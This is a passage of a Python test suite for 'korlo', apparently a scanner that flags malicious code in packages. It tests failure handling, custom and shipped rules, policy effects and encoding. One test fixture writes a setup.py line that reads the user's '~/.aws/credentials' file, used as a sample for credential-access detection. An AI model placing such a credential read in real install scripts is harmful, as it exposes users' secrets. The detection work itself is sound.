    ('exec KORLO scan --json "$1" > /dev/full', 3, "No space left on device"),
])
def test_output_failures_are_one_line_and_status_3(tmp_path, shell, status, message):
    write(tmp_path / "setup.py", SETUP_PAYLOAD)
    result = korlo(tmp_path, shell=shell)
    assert result.returncode == status
    assert message in result.stderr and result.stderr.count("\n") == 1
    assert "Traceback" not in result.stderr


def test_broken_pipe_is_never_a_clean_verdict(tmp_path):
    # Far more report than a pipe holds, so that korlo is still writing when the reader goes.
    for i in range(300):
        write(tmp_path / f"f{i}.js", JS_PAYLOAD)
    scan = subprocess.Popen([KORLO, "scan", "--fail-on", "critical", tmp_path],
                            stdout=subprocess.PIPE, stderr=subprocess.PIPE)
    scan.stdout.read(1)
    scan.stdout.close()
    stderr = scan.stderr.read().decode()
    assert scan.wait(timeout=300) == 3
    assert "Traceback" not in stderr


def test_closed_stderr_loses_nothing_from_the_report(tmp_path):
    write(tmp_path / "setup.py", SETUP_PAYLOAD)
    result = korlo(tmp_path, shell='exec KORLO scan "$1" 2>&-')
    assert result.returncode == 1
    assert "Verdict: SUSPICIOUS" in result.stdout


def test_example_package_fails_on_its_install_scripts():
    status, report = scan_json(EXAMPLE)
    assert status == 1
    failing = {(Path(f["path"]).name, g["rule"]) for f in report["files"] for g in f["findings"]
               if g["effect"] == "fail"}
    assert ("package.json", "lifecycle_script") in failing
    assert ("setup.py", "korlo_py_shell_download") in failing


RULES = """\
- name: todo_marker
  description: Unfinished work
  severity: low
  patterns:
    - 'TODO'
"""


def test_custom_rules_apply_to_every_file(tmp_path):
    write(tmp_path / "rules.yaml", RULES)
    write(tmp_path / "pkg" / "a.js", "// TODO\n")
    write(tmp_path / "pkg" / "setup.py", "x = 1  # TODO\n")
    write(tmp_path / "pkg" / "package.json", '{"description": "TODO"}\n')
    _, report = scan_json("--rules", tmp_path / "rules.yaml", "--min-severity", "info",
                          tmp_path / "pkg")
    assert {Path(f["path"]).name for f in report["files"]
            if "todo_marker" in {g["rule"] for g in f["findings"]}} == {
        "a.js", "setup.py", "package.json"}


@pytest.mark.parametrize("rules,message", [
    ("- name: r1\n  description: d\n  severity: high\n",
     "YAML parse error: .[0]: missing field `patterns` at line 1 column 3"),
    ("- name: broken\n  description: d\n  severity: high\n  patterns: ['(']\n",
     "Invalid regex in rule 'broken': (: regex parse error:"),
])
def test_bad_rule_file_is_a_usage_error(tmp_path, rules, message):
    write(tmp_path / "rules.yaml", rules)
    write(tmp_path / "a.js", "exec(x)\n")
    result = korlo("scan", "--rules", "rules.yaml", "a.js", cwd=tmp_path)
    assert result.returncode == 2 and result.stdout == ""
    assert result.stderr.startswith("korlo scan: error: rules file rules.yaml does not load: ")
    assert message in result.stderr


@pytest.fixture
def package_copy(tmp_path):
    """The korlo package under test (with its built modules) copied aside, so that its shipped
    rules directory can be filled."""
    import korlo

    source = Path(korlo.__file__).parent
    shutil.copytree(source, tmp_path / "site" / "korlo",
                    ignore=shutil.ignore_patterns("__pycache__", "rules"))
    (tmp_path / "site" / "korlo" / "rules").mkdir()
    return tmp_path / "site"


@pytest.mark.parametrize("shipped,status,expect", [
    ({"a.yaml": "- name: front_end_urlopen\n  description: urlopen at install\n  severity: high"
                "\n  patterns: ['urlopen\\(']\n",
      "b.yaml": RULES}, 1, {"front_end_urlopen", "todo_marker"}),
    ({"broken.yaml": "- name: x\n"}, 3, "shipped rules file"),
])
def test_shipped_rules_apply_with_the_users(package_copy, tmp_path, shipped, status, expect):
    for name, text in shipped.items():
        write(package_copy / "korlo" / "rules" / name, text)
    write(tmp_path / "pkg" / "setup.py", "import urllib.request\nurllib.request.urlopen(u)  # TODO\n")
    result = subprocess.run([sys.executable, "-m", "korlo", "scan", "--json", "--min-severity",
                             "info", tmp_path / "pkg"], capture_output=True, text=True,
                            timeout=120, env={**os.environ, "PYTHONPATH": str(package_copy)})
    assert result.returncode == status
    if status == 3:
        assert expect in result.stderr and result.stderr.count("\n") == 1
    else:
        assert rules_of(json.loads(result.stdout)) == expect


CODINGS = sorted(set(encodings.aliases.aliases.values()) | {"rot13", "base64", "zlib_codec",
                                                            "idna", "punycode", "nonsense"})


@given(coding=st.sampled_from(CODINGS), body=st.binary(max_size=200), bom=st.booleans())
@settings(max_examples=400, deadline=None)
def test_decoding_never_fails_whatever_the_declaration(coding, body, bom):
    data = (b"\xef\xbb\xbf" if bom else b"") + f"# -*- coding: {coding} -*-\n".encode() + body
    decoded = decode(data, python=True)
    assert isinstance(decoded.text, str) and "\0" not in decoded.text


@given(text=st.text(alphabet="ab\n", max_size=300), size=st.integers(1, 40))
@settings(max_examples=300, deadline=None)
def test_large_files_are_analyzed_in_pieces_cut_at_line_ends(text, size):
    # Line numbers of findings in a piece are offset by the lines before it.
    pieces = list(_chunks(text, size))
    assert "".join(p for _, p in pieces) == text
    for (before, piece), (after, _) in zip(pieces, pieces[1:]):
        assert piece.endswith("\n") and after == before + piece.count("\n")


@pytest.mark.parametrize("rule,severity,context,effect", [
    # The front end's own rules name malicious shapes: critical ones fail but in tests,
    # high ones where the code runs by itself.
    ("korlo_x", "critical", "library", "fail"),
    ("korlo_x", "critical", "tests", "warn"),
    ("korlo_x", "high", "import", "fail"),
    ("korlo_x", "high", "library", "warn"),
    # What honest builds do all the time only warns; the network at install still fails.
    ("process_spawn", "high", "install", "warn"),
    ("code_execution", "high", "install", "warn"),
    ("exec_eval", "high", "install", "warn"),
    ("exec_eval", "high", "tests", "quiet"),
    ("network", "medium", "install", "fail"),
    ("lifecycle_script", "critical", "install", "fail"),
    # Not analyzed fails anywhere but in test fixtures; a link inside the package hides
    # nothing.
    ("link", "high", "tests", "warn"),
    ("link", "high", "library", "fail"),
    ("internal_link", "low", "library", "warn"),
])
def test_policy_table(rule, severity, context, effect):
    from korlo.scan.policy import Policy

    assert Policy().effect(rule, severity, context) == effect


@pytest.mark.parametrize("line,rule,status", [
    # A credential directory named only inside a longer name is no credential access.
    ("    url='https://docs.aws.amazon.com/boto3/latest/',", "credential_mention", 0),
    ('    open(os.path.expanduser("~/.aws/credentials")).read()', "credential_access", 1),
])
def test_credential_locations_must_be_named_as_files(tmp_path, line, rule, status):
    write(tmp_path / "p" / "setup.py", f"from setuptools import setup\nsetup(\n{line}\n)\n")
    got, report = scan_json("--min-severity", "info", tmp_path / "p")
    assert rule in rules_of(report)
    assert got == status


@pytest.mark.parametrize("files,named", [
    # The first file at fault is named, whatever comes after it.
    (["bad.yaml", "missing.yaml"], "rules file bad.yaml does not load"),
    (["good.yaml", "missing.yaml"], "rules file missing.yaml: No such file"),
    (["good.yaml", "bad.yaml", "good.yaml"], "rules file bad.yaml does not load"),
])
def test_rules_error_names_the_first_file_at_fault(tmp_path, files, named):
    write(tmp_path / "good.yaml", RULES)
    write(tmp_path / "bad.yaml", "- name: broken\n  description: d\n  severity: high\n"
                                 "  patterns: ['(']\n")
    write(tmp_path / "a.js", "exec(x)\n")
    result = korlo("scan", *[a for f in files for a in ("--rules", f)], "a.js", cwd=tmp_path)
    assert result.returncode == 2 and result.stdout == ""
    assert result.stderr.startswith(f"korlo scan: error: {named}"), result.stderr


@pytest.mark.parametrize("fmt", ["json", "sarif"])
def test_reports_show_the_installed_version(tmp_path, fmt):
    from importlib import metadata
    try:
        expected = metadata.version("korlo")
    except metadata.PackageNotFoundError:
        expected = "unknown"
    write(tmp_path / "a.js", "exec(x)\n")
    result = korlo("scan", "--format", fmt, "a.js", cwd=tmp_path)
    report = json.loads(result.stdout)
    tool = report["tool"] if fmt == "json" else report["runs"][0]["tool"]["driver"]
    assert tool["version"] == expected


def test_scan_of_small_files_does_not_import_what_it_does_not_use(tmp_path):
    # Start-up is measured in bench/bench_startup.py; this keeps the reasons it is fast: the
    # version without importlib.metadata, archive readers, thread pools, baselines and the
    # other reports only where they are used.
    write(tmp_path / "a.js", "exec(x)\n")
    write(tmp_path / "b.py", "import os\nprint(os.sep)\n")
    probe = ("import sys; from korlo.cli import main; main(['scan', sys.argv[1]]); "
             "print(sorted(m for m in ('importlib.metadata', 'importlib.resources', 'tarfile', "
             "'zipfile', 'hashlib', 'concurrent.futures', 'logging', "
             "'korlo.report.json', 'korlo.report.sarif', 'korlo.scan.baseline') "
             "if m in sys.modules))")
    result = subprocess.run([sys.executable, "-c", probe, str(tmp_path)], capture_output=True,
                            timeout=120)
    assert result.stdout.splitlines()[-1] == b"[]", result.stderr
